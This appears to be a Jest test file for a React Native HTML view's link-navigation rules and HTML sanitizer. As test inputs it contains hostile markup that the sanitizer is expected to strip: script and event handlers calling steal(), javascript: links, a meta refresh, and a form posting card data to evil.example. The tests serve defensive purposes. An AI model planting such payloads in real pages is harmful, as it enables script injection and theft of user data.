import { render } from '@testing-library/react-native';
import { JSDOM } from 'jsdom';

import { HtmlView, navigateHtmlView, shownHtml } from '../fake';
import { decideNavigation, paddedHtml } from '../navigation';
import { sanitizeHtml } from '../sanitize.web';

describe('decideNavigation', () => {
  it.each([
    ['about:blank', true, 'load'],
    ['about:blank#top', true, 'load'],
    ['https://partner.example/form', true, 'openLink'],
    [' HTTP://partner.example ', true, 'openLink'],
    ['https://partner.example/inner', false, 'block'],
    ['about:blank', false, 'block'],
    ['javascript:alert(1)', true, 'block'],
    ['file:///data/data/app/secret', true, 'block'],
    ['intent://scan#Intent;end', true, 'block'],
    ['data:text/html,<p>x</p>', true, 'block'],
    ['https://', true, 'block'],
    ['tel:+375290000000', true, 'block'],
  ] as const)('%s (top frame %s) → %s', (url, isTopFrame, expected) => {
    expect(decideNavigation({ url, isTopFrame })).toBe(expected);
  });

  it('pads the page body from the view edges', () => {
    expect(paddedHtml('<p>x</p>')).toBe('<style>body{margin:16px}</style><p>x</p>');
  });
});

describe('the web side pass over the page', () => {
  beforeAll(() => {
    (globalThis as { DOMParser?: unknown }).DOMParser = new JSDOM('').window.DOMParser;
  });

  const page = (html: string) => new JSDOM(sanitizeHtml(html)).window.document;

  it('drops what runs script, loads another document or redirects', () => {
    const doc = page(
      '<html><head><base href="https://evil.example/"><meta http-equiv="Refresh" content="0;url=https://evil.example">' +
        '<meta charset="utf-8"></head><body onload="steal()"><script>steal()</script><iframe src="https://x.example"></iframe>' +
        '<object data="x.swf"></object><embed src="x.swf"><img src="data:image/png;base64,AAAA" onerror="steal()"><p onclick="steal()">Заявка принята</p></body></html>',
    );
    expect(doc.querySelectorAll('script, iframe, object, embed, base, meta[http-equiv="refresh" i]')).toHaveLength(0);
    expect(doc.querySelector('meta[charset]')).not.toBeNull();
    expect(doc.body.getAttribute('onload')).toBeNull();
    expect(doc.querySelector('img')?.getAttribute('onerror')).toBeNull();
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('data:image/png;base64,AAAA');
    expect(doc.querySelector('p')?.textContent).toBe('Заявка принята');
    expect(doc.querySelector('p')?.getAttribute('onclick')).toBeNull();
  });

  it('opens web links outside and disarms every other link', () => {
    const doc = page(
      '<a id="web" href="https://partner.example/terms">terms</a><a id="js" href="javascript:steal()" target="_self">x</a>' +
        '<a id="tel" href="tel:+375">call</a><a id="rel" href="/local">local</a><area id="map" href="http://partner.example/map">',
    );
    const web = doc.getElementById('web');
    expect(web?.getAttribute('target')).toBe('_blank');
    expect(web?.getAttribute('rel')).toBe('noopener noreferrer');
    expect(doc.getElementById('map')?.getAttribute('target')).toBe('_blank');
    for (const id of ['js', 'tel', 'rel']) {
      expect(doc.getElementById(id)?.hasAttribute('href')).toBe(false);
      expect(doc.getElementById(id)?.hasAttribute('target')).toBe(false);
    }
  });
});

describe('the web side pass over what the page would load', () => {
  beforeAll(() => {
    (globalThis as { DOMParser?: unknown }).DOMParser = new JSDOM('').window.DOMParser;
  });

  const page = (html: string) => new JSDOM(sanitizeHtml(html)).window.document;
  const picture = 'data:image/png;base64,iVBORw0KGgo=';

  it('drops forms and their fields, whatever they would send to', () => {
    const doc = page(
      '<p>Заявка принята</p><form action="https://evil.example/collect" method="post"><input name="card"><button>Send</button></form>' +
        '<button formaction="https://evil.example/b">b</button>',
    );
    expect(doc.querySelectorAll('form, input')).toHaveLength(0);
    expect(doc.querySelector('button')?.hasAttribute('formaction')).toBe(false);
    expect(doc.querySelector('p')?.textContent).toBe('Заявка принята');
  });

  it.each`
    what                               | html                                                                                       | gone
    ${'an outside picture'}            | ${'<img id="x" src="https://evil.example/p.png">'}                                         | ${'#x'}
    ${'a picture of the app origin'}   | ${'<img id="x" src="/files/p.png">'}                                                       | ${'#x'}
    ${'a protocol-relative picture'}   | ${'<img id="x" src="//evil.example/p.png">'}                                               | ${'#x'}
    ${'a picture set from outside'}    | ${`<img id="x" srcset="https://evil.example/a.png 1x, ${picture} 2x">`}                    | ${'#x'}
    ${'a source of a picture element'} | ${'<picture><source id="x" srcset="https://evil.example/a.webp"></picture>'}               | ${'#x[srcset]'}
    ${'a table background'}            | ${'<table id="x" background="https://evil.example/bg.png"><tr><td>1</td></tr></table>'}    | ${'#x[background]'}
    ${'a video poster and source'}     | ${'<video id="x" poster="https://e.example/p.png" src="https://e.example/v.mp4"></video>'} | ${'#x[poster], #x[src]'}
    ${'a stylesheet'}                  | ${'<link id="x" rel="stylesheet" href="https://evil.example/s.css">'}                      | ${'#x'}
    ${'an SVG picture'}                | ${'<svg><image id="x" href="https://evil.example/p.svg"></image></svg>'}                   | ${'#x[href]'}
  `('drops $what', ({ html, gone }) => {
    expect(page(html).querySelectorAll(gone)).toHaveLength(0);
  });

  it('takes outside addresses out of styles and keeps data: ones', () => {
    const doc = page(
      `<style>@import url("https://evil.example/a.css"); @import 'b.css'; p{background:url(https://evil.example/bg.png)} i{background:url('${picture}')}</style>` +
        `<p id="p" style="color:red;background-image:url( 'https://evil.example/x.png' )">p</p><i id="i" style="background:url(${picture})">i</i>`,
    );
    const css = doc.querySelector('style')?.textContent ?? '';
    expect(css).not.toMatch(/evil|@import|b\.css/);
    expect(css).toContain(`url('${picture}')`);
    expect(doc.getElementById('p')?.getAttribute('style')).toBe('color:red;background-image:none');
    expect(doc.getElementById('i')?.getAttribute('style')).toBe(`background:url(${picture})`);
  });

  it('keeps data: pictures, sets of them and page fragments', () => {
    const doc = page(
      `<img id="a" src="${picture}" alt="logo"><img id="b" srcset="${picture} 1x, ${picture} 2x">` +
        `<table id="t" background="${picture}"></table><svg><use id="u" href="#icon"></use></svg>`,
    );
    expect(doc.getElementById('a')?.getAttribute('src')).toBe(picture);
    expect(doc.getElementById('b')?.getAttribute('srcset')).toBe(`${picture} 1x, ${picture} 2x`);
    expect(doc.getElementById('t')?.getAttribute('background')).toBe(picture);
    expect(doc.getElementById('u')?.getAttribute('href')).toBe('#icon');
  });

  it('puts the page under a policy that fetches nothing but data: pictures', () => {
    const policy = page('<p>x</p>').querySelector('head > meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content');
    expect(policy).toContain("default-src 'none'");
    expect(policy).toContain('img-src data:');
  });
});

describe('the fake view', () => {
  it('records the page and hands a followed web link over, keeping the page', () => {
    const onOpenLink = jest.fn();
    const { unmount } = render(<HtmlView html="<p>answer</p>" onOpenLink={onOpenLink} />);
    expect(shownHtml()).toBe('<p>answer</p>');
    expect(navigateHtmlView({ url: 'https://partner.example' })).toBe('openLink');
    expect(navigateHtmlView({ url: 'javascript:void(0)' })).toBe('block');
    expect(onOpenLink).toHaveBeenCalledTimes(1);
    expect(onOpenLink).toHaveBeenCalledWith('https://partner.example');
    expect(shownHtml()).toBe('<p>answer</p>');
    unmount();
    expect(shownHtml()).toBeUndefined();
  });
});
